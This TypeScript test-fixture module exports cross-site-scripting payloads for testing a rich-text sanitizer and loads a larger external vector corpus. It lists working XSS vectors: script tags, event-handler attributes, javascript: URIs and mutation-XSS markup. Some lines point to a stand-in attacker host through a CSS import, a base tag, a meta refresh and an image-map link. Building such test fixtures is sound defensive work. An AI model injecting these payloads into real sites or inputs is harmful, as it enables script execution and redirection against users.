import { existsSync, readFileSync } from 'node:fs';
import { fileURLToPath } from 'node:url';

/** An image map: its area is a link that a catcher looking for <a> alone lets navigate the app away. */
export const IMAGE_MAP_PAYLOAD =
  '<img id="mapped" src="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7" ' +
  'style="width:300px;height:300px" usemap="https:#m">' +
  '<map name="m"><area coords="https:0,0,300,300" href="https://attacker.example/"></map>';

/** Our own rich-text attack payloads: they run in every clone. */
export const OWN_PAYLOADS: readonly string[] = [
  '<script>window.pwned.push("script")</script>',
  '<img src="x" onerror="window.pwned.push(\'onerror\')">',
  '<svg onload="window.pwned.push(\'svg\')"><circle r="1"/></svg>',
  '<iframe src="javascript:window.parent.pwned.push(\'iframe\')"></iframe>',
  '<a href="javascript:window.pwned.push(\'href\')">tap</a>',
  '<a href=" JaVaScRiPt:window.pwned.push(\'spaced\')">tap</a>',
  '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">tap</a>',
  '<form action="javascript:window.pwned.push(\'form\')"><button>go</button></form>',
  '<details open ontoggle="window.pwned.push(\'toggle\')">x</details>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.pwned.push(\'math\')"></style></mglyph></table></mtext></math>',
  '<style>@import "https://attacker.example/x.css";</style>',
  '<base href="https://attacker.example/">',
  '<meta http-equiv="refresh" content="0;url=https://attacker.example/">',
  '<object data="javascript:window.pwned.push(\'object\')"></object>',
  '<embed src="javascript:window.pwned.push(\'embed\')">',
  '<div style="background:url(javascript:window.pwned.push(\'css\'))">css</div>',
  '<template><img src=x onerror="window.pwned.push(\'template\')"></template>',
  IMAGE_MAP_PAYLOAD,
  // Last: once joined with others, its text may swallow what follows it.
  '<noscript><p title="</noscript><img src=x onerror=window.pwned.push(\'noscript\')>"></noscript>',
];

const SHARED_CORPUS = new URL('../../../shared/xss-vectors.json', import.meta.url);

/**
 * The larger corpus of known payloads kept beside the repository (never copied in).
 * A clone without it gets no payloads and the reason, for a test to skip with.
 */
export function sharedPayloads(): { payloads: string[]; missing?: string } {
  const path = fileURLToPath(SHARED_CORPUS);
  if (!existsSync(path)) {
    return { payloads: [], missing: 'needs ../shared/xss-vectors.json beside the repository, absent here' };
  }
  const corpus: { payloads: string[] } = JSON.parse(readFileSync(path, 'utf8'));
  return { payloads: corpus.payloads };
}
